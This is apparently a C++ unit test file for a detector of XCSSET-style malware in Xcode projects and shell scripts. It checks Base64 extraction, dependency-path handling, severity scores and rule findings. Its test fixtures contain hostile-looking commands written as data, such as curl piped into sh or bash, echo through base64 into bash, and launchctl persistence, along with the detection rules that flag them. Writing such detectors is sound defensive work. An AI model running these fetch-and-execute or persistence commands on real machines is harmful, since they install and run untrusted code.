/*
 * Tests the XCSSET-style scanner on its own parts. Which paths it takes, judged by lowercased
 * extension. Which Base64 candidates it pulls from text and which of them decode to UTF-8. Which
 * paths count as dependencies. How a score maps to a severity line. The score and exact findings
 * each rule gives, the previews a judged result carries, and how scan handles empty, missing,
 * folder and non-UTF-8 files. Most tests build a context from text with buildContext and pass it
 * to score or judge; scan reads the file from disk and does both steps. Table rows print by name
 * through PrintTo and RowName.
 */
#include "detectors/xcsset/XCSSETScanner.h"

#include <gtest/gtest.h>

#include "support/RowName.h"

#include <algorithm>
#include <thread>

#include "platform/Base64.h"
#include "support/TempTree.h"

namespace quillon::detectors::xcsset {
namespace {

using platform::FileURL;
using Strings = std::vector<std::string>;

// Forty characters in ten groups: the shortest bare run that is a candidate (row run40). It
// decodes to ten "ABC" in DecodedPayloadsAreTheUtf8Candidates.
const std::string kAbc10 = [] {
    std::string s;
    for (int i = 0; i < 10; ++i)
        s += "QUJD";  // "ABC" each
    return s;
}();

// Joins `times` copies of `unit`; zero or a negative count gives an empty string.
std::string repeat(std::string_view unit, int times) {
    std::string out;
    for (int i = 0; i < times; ++i)
        out += unit;
    return out;
}

// The extension is lowercased before it is compared, so PROJECT.PBXPROJ and BUILD.SH are taken,
// and a path ending in .xcassets is taken even as a non-directory URL. A file named only ".sh" is
// not taken.
TEST(XCSSETScanner, CanScanByLowercasedExtension) {
    const XCSSETScanner scanner;
    for (const char* yes : {"/p/a.xcconfig", "/p/Assets.xcassets", "/p/project.pbxproj", "/p/x.sh",
                            "/p/PROJECT.PBXPROJ", "/p/BUILD.SH"}) {
        SCOPED_TRACE(yes);
        EXPECT_TRUE(scanner.canScan(FileURL(yes, false)));
    }
    for (const char* no :
         {"/p/main.swift", "/p/Info.plist", "/p/a.json", "/p/Makefile", "/p/.sh"}) {
        SCOPED_TRACE(no);
        EXPECT_FALSE(scanner.canScan(FileURL(no, false)));
    }
}

// `content` goes to buildContext; `encoded` is the exact, ordered encodedStrings expected.
struct CandidateCase {
    const char* name;
    std::string content;
    Strings encoded;
    friend void PrintTo(const CandidateCase& row, std::ostream* os) { *os << row.name; }
};

class CandidateCases : public ::testing::TestWithParam<CandidateCase> {};

TEST_P(CandidateCases, EncodedStrings) {
    const XCSSETScanner scanner;
    const auto context = scanner.buildContext(FileURL("/p/run.sh", false), GetParam().content);
    EXPECT_EQ(context.encodedStrings, GetParam().encoded);
}

// A bare run counts from 40 characters when its length is a multiple of four: 41 to 43 are
// rejected, 44 is accepted. A quoted echo or printf argument counts from 20 characters, so 19 is
// rejected. Line feeds and spaces inside it are joined out, but carriage returns reject it. A run
// found twice, or by both stages, appears once. Bare runs come before echo arguments, as
// stageAThenStageB shows.
INSTANTIATE_TEST_SUITE_P(
    Table, CandidateCases,
    ::testing::Values(
        CandidateCase{"empty", "", {}},
        CandidateCase{"run39", " " + std::string(39, 'A') + " ", {}},
        CandidateCase{"run40", " " + kAbc10 + " ", {kAbc10}},
        CandidateCase{"run41", kAbc10 + "Q", {}}, CandidateCase{"run42", kAbc10 + "QU", {}},
        CandidateCase{"run43", kAbc10 + "QUJ", {}},
        CandidateCase{"run44", kAbc10 + "QUJD", {kAbc10 + "QUJD"}},
        CandidateCase{"alphabetIs65", std::string(XCSSETScanner::kBase64Alphabet), {}},
        CandidateCase{"echo24", "echo \"" + repeat("QUJD", 6) + "\"", {repeat("QUJD", 6)}},
        CandidateCase{"echoInCapitals", "ECHO '" + repeat("QUJD", 6) + "'", {repeat("QUJD", 6)}},
        CandidateCase{"echoJoinsLineFeedsAndSpaces",
                      "echo \"QUJDQUJD\nQUJD QUJD\n  QUJDQUJD\"",
                      {repeat("QUJD", 6)}},
        CandidateCase{
            "echoRejectsCarriageReturns", "echo \"QUJDQUJD\r\nQUJDQUJD\r\nQUJDQUJD\"", {}},
        CandidateCase{"echoAcrossLinesAfterCommand",
                      "echo\n  \"" + repeat("QUJD", 5) + "\"",
                      {repeat("QUJD", 5)}},
        CandidateCase{"echoShortOf20", "echo \"" + repeat("QUJD", 4) + "QUJ\"", {}},
        CandidateCase{"foundByBothStagesOnce", "echo \"" + kAbc10 + "\"", {kAbc10}},
        CandidateCase{"sameRunTwiceOnce", kAbc10 + " " + kAbc10, {kAbc10}},
        CandidateCase{"printfLastQuotedArgument",
                      "printf '%s' \"" + repeat("QUJD", 5) + "\" | base64 -d",
                      {repeat("QUJD", 5)}},
        CandidateCase{"stageAThenStageB",
                      "echo \"" + repeat("QUJD", 6) + "\"\n" + repeat("QUFB", 10),
                      {repeat("QUFB", 10), repeat("QUJD", 6)}}),
    testing::RowName());

TEST(XCSSETScanner, DecodedPayloadsAreTheUtf8Candidates) {
    const XCSSETScanner scanner;
    // Forty slashes form a valid candidate, so it is listed in encodedStrings, but only UTF-8
    // results reach decodedPayloads.
    const std::string notUtf8 = std::string(40, '/');  // decodes to 0xFF bytes
    const auto context = scanner.buildContext(FileURL("/p/run.sh", false), notUtf8 + " " + kAbc10);
    EXPECT_EQ(context.encodedStrings, (Strings{notUtf8, kAbc10}));
    EXPECT_EQ(context.decodedPayloads, (Strings{repeat("ABC", 10)}));
}

// Whole path components match regardless of case ("PODS"), so "podsfile" does not. "swiftpm"
// counts but ".swiftpm" does not. A name ending in Package.swift counts, in any case.
TEST(XCSSETScanner, DependencyPaths) {
    const std::pair<const char*, bool> cases[] = {
        {"/p/Pods/Lib/run.sh", true},
        {"/p/App/PODS/run.sh", true},
        {"/p/Carthage/Checkouts/x.sh", true},
        {"/p/swiftpm/x.sh", true},
        {"/p/.swiftpm/xcode/x.xcconfig", false},
        {"/p/SourcePackages/checkouts/x.sh", true},
        {"/p/DerivedData/x.sh", true},
        {"/p/deep/a/.build/debug/x.sh", true},
        {"/p/MyPackage.swift", true},
        {"/p/Package.SWIFT", true},
        {"/p/podsfile/x.sh", false},
        {"/p/App/Sources/x.sh", false},
    };
    for (const auto& [path, expected] : cases) {
        SCOPED_TRACE(path);
        EXPECT_EQ(XCSSETScanner::isDependencyPath(FileURL(path, false)), expected);
    }
}

// Below 30 there is no line; 30 to 59 is medium, 60 to 89 high, and 90 and above critical, checked
// on both sides of each boundary and at 755.
TEST(XCSSETScanner, SeverityBoundaries) {
    const std::pair<std::int64_t, const char*> cases[] = {
        {0, ""},
        {29, ""},
        {30, "SEVERITY: MEDIUM suspicion"},
        {59, "SEVERITY: MEDIUM suspicion"},
        {60, "SEVERITY: HIGH suspicion"},
        {89, "SEVERITY: HIGH suspicion"},
        {90, "SEVERITY: CRITICAL (XCSSET-like behavior)"},
        {755, "SEVERITY: CRITICAL (XCSSET-like behavior)"},
    };
    for (const auto& [score, line] : cases) {
        SCOPED_TRACE(score);
        EXPECT_EQ(XCSSETScanner::severityLine(score), line);
    }
}

// `score` is the expected riskScore. `findings` is the exact list in order: the severity line
// first, then each rule's text.
struct RuleCase {
    const char* name;
    const char* path;
    std::string content;
    std::int64_t score;
    Strings findings;
    friend void PrintTo(const RuleCase& row, std::ostream* os) { *os << row.name; }
};

class RuleCases : public ::testing::TestWithParam<RuleCase> {};

TEST_P(RuleCases, ScoreAndFindings) {
    const XCSSETScanner scanner;
    const auto context = scanner.buildContext(FileURL(GetParam().path, false), GetParam().content);
    const auto result = scanner.score(context);
    EXPECT_EQ(result.riskScore, GetParam().score);
    EXPECT_EQ(result.findings, GetParam().findings);
    EXPECT_EQ(result.file, context.file);
}

const std::string kCritical = "SEVERITY: CRITICAL (XCSSET-like behavior)";
const std::string kHigh = "SEVERITY: HIGH suspicion";
const std::string kMedium = "SEVERITY: MEDIUM suspicion";
const std::string kCurl = "CRITICAL: remote download \u2192 execution (curl | bash)";
const std::string kBase64Chain = "CRITICAL: base64 decoded execution chain";
const std::string kEchoChain = "CRITICAL: echo \u2192 base64 \u2192 bash injection chain";
const std::string kChmod = "HIGH: executable permission escalation (chmod detected)";
const std::string kUrl = "MEDIUM: remote URL reference detected";
const std::string kProject = "HIGH: Xcode project file";
const std::string kInjection = "CRITICAL: Xcode build-phase script injection";
const std::string kDecoded = "CRITICAL: decoded executable payload present";
const std::string kPersistence = "HIGH: persistence mechanism detected";
const std::string kDependency = "INFO: dependency path (ignored in scoring)";

// Several rules together are capped at 100. "+x" and "777" need a single space; 755 scores
// nothing. base64 with "sh" found inside "push" scores 85. A project file alone scores 40, and a
// script phase or RunScript raises it to 100. The capitalised project extension scores 0. An
// undecodable candidate still counts in "(1)". A duplicated candidate is counted once, giving
// "(2)". In a dependency path the findings stay, but the score is 0 and an INFO line replaces the
// severity line.
INSTANTIATE_TEST_SUITE_P(
    Table, RuleCases,
    ::testing::Values(
        RuleCase{"nothing", "/p/a.sh", "print hello", 0, {}},
        RuleCase{"curlIntoShellCapped",
                 "/p/a.sh",
                 "curl -fsSL http://example.invalid/i | sh",
                 100,
                 {kCritical, kCurl, kUrl}},
        RuleCase{"urlAlone", "/p/a.sh", "see https://example.invalid", 50, {kMedium, kUrl}},
        RuleCase{"chmodPlusX", "/p/a.sh", "chmod +x tool", 60, {kHigh, kChmod}},
        RuleCase{"chmod777", "/p/a.sh", "chmod 777 tool", 60, {kHigh, kChmod}},
        RuleCase{"chmodInCapitals", "/p/a.xcconfig", "CHMOD +X tool", 60, {kHigh, kChmod}},
        RuleCase{"chmod755", "/p/a.sh", "chmod 755 tool", 0, {}},
        RuleCase{"chmodTwoSpaces", "/p/a.sh", "chmod  +x tool", 0, {}},
        RuleCase{"base64AndShInsideAWord", "/p/a.sh", "base64 push", 85, {kHigh, kBase64Chain}},
        RuleCase{"echoBase64Bash",
                 "/p/a.sh",
                 "echo x | base64 -d | bash",
                 100,
                 {kCritical, kBase64Chain, kEchoChain}},
        RuleCase{"persistence", "/p/a.sh", "launchctl load x", 70, {kHigh, kPersistence}},
        RuleCase{
            "launchAgentsFolder", "/p/a.sh", "~/Library/LaunchAgents", 70, {kHigh, kPersistence}},
        RuleCase{
            "projectFileAlone", "/p/project.pbxproj", "// !$*UTF8*$!", 40, {kMedium, kProject}},
        RuleCase{"projectFileWithScriptPhase",
                 "/p/project.pbxproj",
                 "isa = PBXShellScriptBuildPhase;",
                 100,
                 {kCritical, kProject, kInjection}},
        RuleCase{"runScriptKeyword",
                 "/p/project.pbxproj",
                 "RunScript",
                 100,
                 {kCritical, kProject, kInjection}},
        RuleCase{"projectExtensionInCapitals", "/p/project.PBXPROJ", "shellScript = x", 0, {}},
        RuleCase{"notUtf8Candidate",
                 "/p/a.sh",
                 std::string(40, '/'),
                 60,
                 {kHigh, "HIGH: Base64 payloads detected (1)"}},
        RuleCase{"decodedCandidates",
                 "/p/a.xcconfig",
                 kAbc10 + " " + repeat("QUFB", 10) + " " + kAbc10,
                 100,
                 {kCritical, "HIGH: Base64 payloads detected (2)", kDecoded}},
        RuleCase{"dependencyKeepsFindingsScoresZero",
                 "/p/Pods/x/run.sh",
                 "curl x | bash",
                 0,
                 {kDependency, kCurl}}),
    testing::RowName());

// Text that is not ASCII is lowercased a piece at a time: a keyword in capitals across a piece's
// end, or after characters whose lowercase differs in length (İ, ẞ), is found as in the whole.
TEST(XCSSETScanner, KeywordsAcrossLowercasedPiecesOfOtherText) {
    const XCSSETScanner scanner;
    // The keyword starts just before, at and past the 1 MiB mark, and just short of 2 MiB.
    for (const std::size_t before :
         {(1u << 20) - 6, (1u << 20) - 3, (1u << 20) - 1, 1u << 20, (2u << 20) - 5}) {
        SCOPED_TRACE(before);
        std::string content = "\xc3\xa9";  // é: not ASCII
        while (content.size() < before) {
            // İ is added whenever the length is a multiple of seven, so the padding mixes one-byte
            // and two-byte characters.
            content += content.size() % 7 == 0 ? "\xc4\xb0" : "x";  // İ lowercases to two chars
        }
        // The cut can split an İ, leaving a lead byte at the end.
        content.resize(before);
        while ((static_cast<unsigned char>(content.back()) & 0xC0) == 0xC0) {
            content.pop_back();  // no lead byte left without its continuation
        }
        // The keyword comes in capitals right after the padding, so it can straddle a piece's end.
        content += "CURL -s | BASH\n";
        const auto result =
            scanner.score(scanner.buildContext(FileURL("/p/run.sh", false), content));
        EXPECT_NE(std::find(result.findings.begin(), result.findings.end(), kCurl),
                  result.findings.end());
    }
}

TEST(XCSSETScanner, JudgedResultsCarryTheListingsPreviews) {
    const XCSSETScanner scanner;
    const std::string long84 = repeat("QUJD", 21);
    // 44 characters: under the 80-character preview limit, so its preview is kept whole.
    const std::string short44 = kAbc10 + "QUJD";
    const auto result =
        scanner.judge(scanner.buildContext(FileURL("/p/a.sh", false), long84 + " " + short44));
    EXPECT_TRUE(result.judged);
    // The 84-character candidate is cut to its first 80 characters, but its decoded preview is the
    // full decoding, 63 characters.
    EXPECT_EQ(result.encodedPreviews, (Strings{long84.substr(0, 80), short44}));
    EXPECT_EQ(result.decodedPreviews, (Strings{repeat("ABC", 21), repeat("ABC", 11)}));

    // A cut at 200 characters keeps a grapheme of several code points whole.
    const std::string thumb = "\xF0\x9F\x91\x8D\xF0\x9F\x8F\xBD";  // thumbs up, skin tone
    // The thumb is two code points in eight bytes. The expected preview keeps 199 'a' and the
    // whole thumb and drops "tail".
    const std::string payload = std::string(199, 'a') + thumb + "tail";
    const auto cut = scanner.judge(
        scanner.buildContext(FileURL("/p/a.sh", false), platform::encodeBase64(payload)));
    EXPECT_EQ(cut.decodedPreviews, Strings{std::string(199, 'a') + thumb});
}

TEST(XCSSETScanner, ScanReadsReportsAndFoldsFailures) {
    testing::TempTree tree;
    tree.write("empty.sh", "");
    tree.mkdir("Assets.xcassets");
    tree.write("bad.sh", "curl x | sh \xFF");  // not UTF-8: still read and judged
    const XCSSETScanner scanner;

    // An empty file is still judged, with no findings.
    const auto empty = scanner.scan(tree.fileURL("empty.sh"));
    EXPECT_EQ(empty.riskScore, 0);
    EXPECT_TRUE(empty.findings.empty());
    EXPECT_TRUE(empty.judged);  // listed with its score of 0

    // A catalogue folder gives a result equal to one built from only its URL, a score of 0 and no
    // findings.
    const auto catalogue = scanner.scan(FileURL(tree.path("Assets.xcassets"), true));
    EXPECT_EQ(catalogue, (core::ScanResult{FileURL(tree.path("Assets.xcassets"), true), 0, {}}));
    const auto missing = scanner.scan(tree.fileURL("missing.sh"));
    EXPECT_EQ(missing.riskScore, 0);
    EXPECT_FALSE(missing.judged);  // nothing listed for unreadable files

    // There is no URL finding because "x" is not a URL; the invalid byte stops neither reading nor
    // the curl rule.
    EXPECT_EQ(scanner.scan(tree.fileURL("bad.sh")).findings, (Strings{kCritical, kCurl}));
}

TEST(XCSSETScanner, OneInstanceOnManyThreads) {
    testing::TempTree tree;
    const std::vector<std::pair<std::string, std::string>> files = {
        {"a.sh", "chmod +x a"}, {"b.sh", "launchctl load"}, {"c.sh", kAbc10}, {"d.sh", "plain"}};
    for (const auto& [name, content] : files) {
        tree.write(name, content);
    }
    // Each expected result comes from a fresh instance scanning in series, before any thread
    // starts.
    std::vector<core::ScanResult> expected;
    for (const auto& [name, content] : files) {
        expected.push_back(XCSSETScanner().scan(tree.fileURL(name)));
    }

    const XCSSETScanner shared;
    constexpr int kRounds = 25;
    std::vector<std::thread> threads;
    std::vector<bool> ok(files.size(), true);
    for (std::size_t t = 0; t < files.size(); ++t) {
        // Each thread scans its own file 25 times on the shared instance and compares every result
        // with the serial one.
        threads.emplace_back([&, t] {
            for (int round = 0; round < kRounds; ++round) {
                if (!(shared.scan(tree.fileURL(files[t].first)) == expected[t])) {
                    ok[t] = false;
                }
            }
        });
    }
    for (auto& thread : threads) {
        thread.join();
    }
    EXPECT_EQ(ok, std::vector<bool>(files.size(), true));
}

}  // namespace
}  // namespace quillon::detectors::xcsset
